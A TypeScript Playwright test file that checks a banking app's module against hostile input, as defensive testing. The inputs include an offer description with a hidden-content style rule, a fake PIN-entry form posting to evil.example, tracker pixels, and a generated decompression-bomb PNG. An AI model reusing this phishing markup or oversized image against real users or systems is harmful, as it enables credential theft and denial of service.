// What a hostile middleware and a careless customer give the built module: a card offer's description with a
// style element, a PIN form and a tracker picture; a sign-in refusal of 700 characters; a merchant scanner left under
// a dialog and on a hidden page; pictures of 20 MB and of 20000 × 20000 pixels, a text file named ".jpg" and an SVG.
// Each is refused or shown safely, and the page keeps answering.
import { randomUUID } from 'node:crypto';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { crc32, deflateSync } from 'node:zlib';
import type { Browser, Page } from 'playwright-core';
import { PNG } from 'pngjs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { hostEncrypt } from '../scripts/hostCrypto.mjs';
import { writeQrVideo } from '../scripts/qrCamera.mjs';
import { loadSettings } from '../scripts/settings.mjs';
import { accessibilityViolations, gotoModule, launch, openRoute, withPhone } from './browser';
import { watchLongTasks } from './longTasks';
import { appUrl, CONTROL_TOKEN_HEADER, controlToken, sandboxUrl } from './ports';
import { bodies, record, visible } from './sent';
import { signIn } from './signIn';

const settings = loadSettings();
/**
 * The made-up refusal further down has its status code and messages encrypted with the host key
 * from the settings, as the module is to read them like an answer of the middleware.
 */
const seal = (text: string) => hostEncrypt(settings.QOR_HOST_KEY, text);
/**
 * The snack bar text expected for each picture that cannot be opened, and also on going back from
 * the crop screen without finishing.
 */
const FAILED = 'Failed to load information. Please try again';
/**
 * The text written into the fake camera's QR video; the demo bank resolves it to "Karim Traders,
 * Dhaka", which the scanner test waits for.
 */
const KARIM = '000201010211QR-DEMO-KARIM';

/**
 * Shared by the tests that need no camera. The scanner test launches its own browser, because the
 * camera's video is given as a launch flag.
 */
let browser: Browser;
/**
 * A temporary directory for the camera video and also for the picture files that the upload test
 * picks.
 */
let videos: string;
beforeAll(async () => {
  browser = await launch();
  videos = mkdtempSync(join(tmpdir(), 'qor-hostile-'));
});
afterAll(async () => {
  await browser?.close();
  rmSync(videos, { recursive: true, force: true });
});

/**
 * Sends a command to the sandbox with its control token. `fetch` resolves on an HTTP error status
 * too, so callers check for 200 before they rely on the command having taken effect.
 */
async function control(path: string, body: unknown): Promise<Response> {
  return fetch(`${sandboxUrl}${path}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json', [CONTROL_TOKEN_HEADER]: controlToken },
    body: JSON.stringify(body),
  });
}

describe('hostile content from the middleware', () => {
  it('a card offer with a style element, a PIN form and a tracker picture keeps the module shown', async () => {
    await withPhone(browser, { prefs: { lanValue: '"en"' } }, async ({ context, page }) => {
      const tracked: string[] = [];
      // Registered before the module opens, so that an early request would be caught as well. The
      // handler notes the address and answers by itself, so a request shows up in `tracked`
      // without leaving the machine.
      await context.route('https://tracker.example/**', (route) => {
        tracked.push(route.request().url());
        return route.fulfill({ status: 200, contentType: 'image/gif', body: Buffer.from('GIF89a') });
      });
      await gotoModule(page);
      await visible(page.getByLabel('Enter User ID')).toBe(true);
      await openRoute(page, '/CardOfferPromoDetailsScreen', {
        imageId: 1,
        imagePath: `${sandboxUrl}/__demo/promos/dps.svg`,
        link: '',
        description:
          '<p>Cash back on groceries</p><style>*{display:none}</style>' +
          '<form action="https://evil.example/"><h2>Enter your PIN</h2><input name="pin"><button>Confirm</button></form>' +
          '<img src="https://tracker.example/pixel.gif" alt="Offer picture"><img src="https://tracker.example/p2.gif">',
      });
      // Waiting for the paragraph comes first, because the count of zero below would also hold on
      // a page that has drawn nothing yet. It also shows that the `display:none` rule did not
      // apply.
      await visible(page.getByText('Cash back on groceries')).toBe(true);
      const box = page.locator('.qor-offer-description');
      expect(await box.locator('style, form, input, button, img').count()).toBe(0);
      // The elements go but their words stay: the heading's and the button's text, and the alt
      // text in place of the first picture. The second picture has no alt text and leaves nothing,
      // and neither does the style rule. `textContent` joins the pieces without spaces.
      expect(await box.textContent()).toBe('Cash back on groceries' + 'Enter your PIN' + 'Confirm' + 'Offer picture');
      // The app bar is still drawn above it.
      await visible(page.getByRole('heading', { name: 'Card Offer' })).toBe(true);
      expect(tracked).toEqual([]);
    });
  }, 60_000);

  it('a card offer picture that names a width of 99999 is drawn within its box', async () => {
    await withPhone(browser, { prefs: { lanValue: '"en"' } }, async ({ page }) => {
      await gotoModule(page);
      await visible(page.getByLabel('Enter User ID')).toBe(true);
      await openRoute(page, '/CardOfferPromoDetailsScreen', {
        imageId: 1,
        imagePath: `${sandboxUrl}/__demo/promos/dps.svg`,
        link: '',
        description: `<p>Wide offer</p><img src="${sandboxUrl}/__demo/promos/dps.svg" width="99999" height="400" alt="Wide">`,
      });
      const box = page.locator('.qor-offer-description');
      const picture = box.locator('img[alt="Wide"]');
      // The box of a picture still loading says nothing about its final size. While the element is
      // absent the expression gives `undefined`, which is not `true`, so the wait goes on.
      await page.waitForFunction(
        () => (document.querySelector('.qor-offer-description img') as HTMLImageElement | null)?.complete === true,
      );
      const [outer, drawn] = await Promise.all([box.boundingBox(), picture.boundingBox()]);
      // The attribute is still as sent, so it is the layout that limits the drawn width, not a
      // rewritten description.
      expect(await picture.getAttribute('width')).toBe('99999');
      // A picture collapsed to nothing would pass both edge checks below, so its width has to be
      // above zero first.
      expect(drawn!.width).toBeGreaterThan(0);
      expect(drawn!.x).toBeGreaterThanOrEqual(outer!.x);
      expect(drawn!.x + drawn!.width).toBeLessThanOrEqual(outer!.x + outer!.width);
      // Its height follows its width, and nothing of the page scrolls sideways.
      expect(drawn!.height).toBeLessThan(400);
      expect(await page.evaluate(() => document.scrollingElement!.scrollWidth <= window.innerWidth)).toBe(true);
      // A box that scrolls by itself would hide the overflow from the page's own width, so it is
      // measured separately.
      expect(await box.evaluate((b) => b.scrollWidth <= b.clientWidth)).toBe(true);
    });
  }, 60_000);

  it('a refusal of 700 characters shows three lines at most, below the sign-in form, all of it read out', async () => {
    await withPhone(browser, { prefs: { lanValue: '"en"' } }, async ({ page }) => {
      // The sentence with its closing space is 82 characters: nine copies make 738, cut to 700.
      // The cut falls after "does not" in the ninth copy; `trim` would matter if it fell on a
      // space, since the text is compared exactly.
      const long = `${'The user ID or password you entered does not match our records, please try again. '.repeat(9)}`
        .slice(0, 700)
        .trim();
      // The refusal lies in the body, `IsValid: false`, while the fault is sent with HTTP status
      // 200: the call itself succeeds and the module has to read the message out of it.
      const refusal = {
        GlobalResponse: { IsValid: false, StatusCode: seal('400'), Message: seal(long), ExecutionMessage: seal(long) },
        Data: null,
      };
      await gotoModule(page);
      await visible(page.getByLabel('Enter User ID')).toBe(true);
      expect(
        (
          await control('/__sandbox/fault', {
            operation: 'getApplicationLogin',
            status: 200,
            body: JSON.stringify(refusal),
          })
        ).status,
      ).toBe(200);
      await page.getByLabel('Enter User ID').fill('nusrat.jahan');
      await page.getByLabel('Enter Password').fill('Wrong@2024');
      await page.getByRole('button', { name: 'Log In', exact: true }).click();
      const bar = page.locator('.qor-snack-bar');
      await visible(bar).toBe(true);
      // `textContent` holds the whole message however few lines are drawn, so this proves that the
      // status element still carries all 700 characters.
      expect(await page.getByRole('status').filter({ has: bar }).textContent()).toBe(long);
      // The computed value is a length such as "20px", from which `parseFloat` takes 20. A value
      // of "normal" would give NaN and fail the comparison below.
      const lineHeight = await bar.evaluate((el) =>
        Number.parseFloat(getComputedStyle(el.firstElementChild!).lineHeight),
      );
      const shown = (await bar.locator('div').boundingBox())!;
      // One pixel is allowed for rounding: with lines of 20 pixels the text may be 61 high, and a
      // fourth line would make it 80.
      expect(shown.height).toBeLessThanOrEqual(3 * lineHeight + 1);
      for (const name of ['Enter User ID', 'Enter Password']) {
        const field = (await page.getByLabel(name).boundingBox())!;
        // The lower edge of each field must not pass the upper edge of the bar, so both fields
        // stay readable while the refusal is shown.
        expect(field.y + field.height, name).toBeLessThanOrEqual((await bar.boundingBox())!.y);
      }
    });
  }, 60_000);
});

/** A browser whose fake camera shows the code. */
function cameraOn(text: string): Promise<Browser> {
  const file = join(videos, 'karim.y4m');
  // The video has to be on disk before the launch, since the browser gets its path as a flag. The
  // caller owns the browser returned and must close it.
  writeQrVideo(text, file);
  return launch([
    '--use-fake-device-for-media-stream',
    '--use-fake-ui-for-media-stream',
    `--use-file-for-fake-video-capture=${file}`,
  ]);
}

/** The page's camera calls counted, its live tracks readable, and whether the page is hidden set by the test. */
async function watchCameraAndVisibility(page: Page): Promise<void> {
  // An init script runs in each new document before the page's own scripts, so this must be called
  // before the page is opened. Counter, streams and hidden flag start afresh with each document
  // load.
  await page.addInitScript(() => {
    const w = window as unknown as { __camera: { asked: number; live(): number }; __hide(hidden: boolean): void };
    const streams: MediaStream[] = [];
    const media = navigator.mediaDevices;
    // Bound to its object, because the browser rejects a `getUserMedia` called without its
    // `MediaDevices`.
    const ask = media.getUserMedia.bind(media);
    w.__camera = {
      asked: 0,
      // A stopped track has the state "ended", so this falls back to zero once the page has
      // released all the streams it was given.
      live: () => streams.flatMap((s) => s.getTracks()).filter((t) => t.readyState === 'live').length,
    };
    media.getUserMedia = async (constraints) => {
      // Counted before the wait, so that a request that fails is counted as well.
      w.__camera.asked++;
      const stream = await ask(constraints);
      streams.push(stream);
      return stream;
    };
    let hidden = false;
    Object.defineProperty(Document.prototype, 'visibilityState', {
      configurable: true,
      get: () => (hidden ? 'hidden' : 'visible'),
    });
    Object.defineProperty(Document.prototype, 'hidden', { configurable: true, get: () => hidden });
    w.__hide = (h: boolean) => {
      // The flag changes before the event goes out, because listeners read `visibilityState` while
      // they handle it.
      hidden = h;
      document.dispatchEvent(new Event('visibilitychange'));
    };
  });
}

const camera = (page: Page) =>
  page.evaluate(() => {
    const c = (window as unknown as { __camera: { asked: number; live(): number } }).__camera;
    // `live` is called inside the page: a function cannot be passed back to the test, a number
    // can.
    return { asked: c.asked, live: c.live() };
  });
const hide = (page: Page, hidden: boolean) =>
  page.evaluate((h) => (window as unknown as { __hide(h: boolean): void }).__hide(h), hidden);

describe('a covered scanner', () => {
  it('reads nothing on a hidden page or under a push card, and reads the code once it is on top and shown', async () => {
    const cam = await cameraOn(KARIM);
    try {
      // A fresh token for each run, so that the push sent below is addressed to this page. It is
      // stored as a JSON string, quotes included, like the language beside it.
      const token = `e2e-${randomUUID()}`;
      const prefs = { lanValue: '"en"', qorPushToken: JSON.stringify(token) };
      await withPhone(cam, { prefs }, async ({ context, page }) => {
        // An origin has no slash at its end, so one in `appUrl` is cut off.
        await context.grantPermissions(['camera'], { origin: appUrl.replace(/\/$/, '') });
        await watchCameraAndVisibility(page);
        const seen = record(page);
        await signIn(page, 'nusrat.jahan', 'Nusrat@2024');

        // The app goes to the background as the scanner opens: no camera.
        await hide(page, true);
        await page.getByRole('button', { name: 'Scan to pay', exact: true }).click();
        await visible(page.getByRole('heading', { name: 'Scan QR Code' })).toBe(true);

        // A push card comes over it; shown again, the page is covered still: no camera.
        const sent = await control('/__push/send', { token, data: { title: 'Cash back', message: '5% on groceries' } });
        expect(sent.status).toBe(200);
        const card = page.getByRole('dialog');
        await visible(card.getByRole('heading', { name: 'Cash back' })).toBe(true);
        await hide(page, false);
        await visible(card.getByRole('heading', { name: 'Cash back' })).toBe(true);
        // `asked` at zero says more than `live` at zero: the camera was not even requested and
        // released again in between.
        expect(await camera(page)).toEqual({ asked: 0, live: 0 });
        expect(bodies(seen, 'GetQrDetail')).toEqual([]);

        // Closed, the scanner is on top and shown: it takes the camera and reads the code once.
        await card.getByRole('button', { name: 'Close' }).click();
        await visible(page.getByText('Karim Traders, Dhaka')).toBe(true);
        expect(bodies(seen, 'GetQrDetail')).toHaveLength(1);
        // Under the merchant's screen the camera is released again.
        await expect.poll(async () => (await camera(page)).live).toBe(0);
        // Hidden before going back, so the scanner returns to the top of a page that is not shown.
        // It must leave the camera alone, and the count of `GetQrDetail` stays at one.
        await hide(page, true);
        await page.goBack();
        await visible(page.getByRole('heading', { name: 'Scan QR Code' })).toBe(true);
        expect((await camera(page)).live).toBe(0);
        expect(bodies(seen, 'GetQrDetail')).toHaveLength(1);
      });
    } finally {
      // The shared `afterAll` does not know this browser, so it is closed here even when a check
      // fails.
      await cam.close();
    }
  }, 120_000);
});

/** A PNG of noise, which no compression makes smaller: some 20 MB at 2600 × 2600. */
function noisePng(side: number): Buffer {
  // Pixels are filled in as four bytes and written as three, without alpha: 2600 × 2600 × 3 is
  // 20,280,000 bytes, just above the 20,000,000 the test asks for.
  const png = new PNG({ width: side, height: side, colorType: 2, inputHasAlpha: true });
  // A fixed seed gives the same picture on each run. It must not be zero, from which xorshift
  // yields zeros for ever.
  let x = 2463534242;
  for (let i = 0; i < png.data.length; i++) {
    // xorshift32
    x ^= x << 13;
    // The unsigned shift matters, as `^` leaves a signed 32-bit number that may be negative.
    x ^= x >>> 17;
    x ^= x << 5;
    // Every fourth byte is alpha and set opaque; the others take the low byte of the generator.
    png.data[i] = i % 4 === 3 ? 255 : x & 0xff;
  }
  return PNG.sync.write(png, { colorType: 2, inputHasAlpha: true, deflateLevel: 1 });
}

/** A real PNG of side × side black-and-white pixels, all white: a few tens of KB that decode to gigabytes. */
function hugePng(side: number): Buffer {
  const chunk = (type: string, data: Buffer) => {
    const head = Buffer.alloc(4);
    head.writeUInt32BE(data.length);
    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
    const crc = Buffer.alloc(4);
    // The checksum covers the type and the data but not the length; with a wrong one a decoder may
    // reject the file before its size comes into play.
    crc.writeUInt32BE(crc32(body));
    return Buffer.concat([head, body, crc]);
  };
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(side, 0);
  ihdr.writeUInt32BE(side, 4);
  // One bit per pixel, greyscale, then the standard compression and filter methods and no
  // interlacing.
  ihdr.set([1, 0, 0, 0, 0], 8);
  // Each row is a filter byte plus eight pixels to the byte: 1 + 2500 = 2501 for a side of 20,000,
  // so some 50 MB before compression.
  const row = 1 + Math.ceil(side / 8);
  const raw = Buffer.alloc(row * side, 0xff);
  // The fill of 0xff makes the pixels white but is no valid filter type, so the first byte of each
  // row is put back to 0, meaning no filter.
  for (let y = 0; y < side; y++) raw[y * row] = 0;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', deflateSync(raw, { level: 1 })),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

describe('heavy pictures on the picture road', () => {
  it('a 20 MB picture opens scaled, a 20000 × 20000 one, a renamed text file and an SVG get the message', async () => {
    // The screens are checked by this test itself, outside the times it measures.
    await withPhone(browser, { prefs: { lanValue: '"en"' }, checkScreens: false }, async ({ page }) => {
      await signIn(page, 'nusrat.jahan', 'Nusrat@2024');
      await page.getByRole('navigation').getByRole('button', { name: 'Profile', exact: true }).click();
      await page.getByRole('button', { name: 'Profile Photo' }).click();
      await visible(page.getByRole('heading', { name: 'Profile Photo' })).toBe(true);

      // Files on disk, as a phone's gallery has them: the browser reads them itself, not the page's script.
      const pick = async (name: string, bytes: Buffer) => {
        const path = join(videos, name);
        writeFileSync(path, bytes);
        // The wait starts before the clicks and is awaited after them, so the chooser's event
        // cannot be missed.
        const chooser = page.waitForEvent('filechooser');
        await page.getByRole('button', { name: 'Upload Profile Photo' }).click();
        await page.getByRole('button', { name: 'Use gallery' }).click();
        await (await chooser).setFiles(path);
      };
      const cropPicture = page.locator('img.reactEasyCrop_Image');
      // The message of this pick: a bar shown before it is marked as seen.
      const message = page.locator('.qor-snack-bar:not([data-seen])').getByText(FAILED);
      const seenSoFar = () =>
        page.locator('.qor-snack-bar').evaluateAll((bars) => {
          // Marked bars drop out of the `message` locator, so a bar still on screen from an
          // earlier pick cannot pass for the new one.
          for (const bar of bars) bar.setAttribute('data-seen', '');
        });
      // Going back without finishing the crop brings the failure message too. Earlier bars are
      // marked first, so the one awaited at the end belongs to this step.
      const leaveCrop = async () => {
        await seenSoFar();
        await page.getByRole('button', { name: 'Back' }).first().click();
        await visible(page.getByRole('heading', { name: 'Profile Photo' })).toBe(true);
        await visible(message).toBe(true);
      };

      // A small picture first, so that the crop screen's code has come.
      await pick('small.png', noisePng(64));
      await visible(cropPicture).toBe(true);
      await leaveCrop();

      const heavy = noisePng(2600);
      expect(heavy.length).toBeGreaterThan(20_000_000);
      // Watching starts before the pick, so that reading and scaling the file fall within the
      // measured time.
      let longest = await watchLongTasks(page);
      await pick('holiday.png', heavy);
      // Gives `false` until the picture has loaded, then its width: 2600 pixels have been scaled
      // down to 1920.
      await expect
        .poll(() => cropPicture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth), {
          timeout: 30_000,
        })
        .toBe(1920);
      expect(await cropPicture.evaluate((img: HTMLImageElement) => img.naturalHeight)).toBe(1920);
      // Read before the accessibility check, whose own work in the page would otherwise count as a
      // long task.
      expect(await longest()).toBeLessThan(100);
      expect(await accessibilityViolations(page)).toEqual([]);
      await leaveCrop();

      // Three different reasons to refuse: a real PNG with too many pixels, a text whose name
      // claims a JPEG, and a well-formed SVG.
      for (const [name, bytes] of [
        ['huge.png', hugePng(20_000)],
        ['photo.jpg', Buffer.from('Dear customer, your statement is attached.\n')],
        ['offer.svg', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"/>')],
      ] as const) {
        await seenSoFar();
        longest = await watchLongTasks(page);
        await pick(name, bytes);
        await visible(message).toBe(true);
        // Checked after the message has come, when the pick is decided: the crop screen must not
        // have opened with the refused file.
        expect(await cropPicture.count(), name).toBe(0);
        expect(await longest(), name).toBeLessThan(100);
      }
    });
  }, 180_000);
});
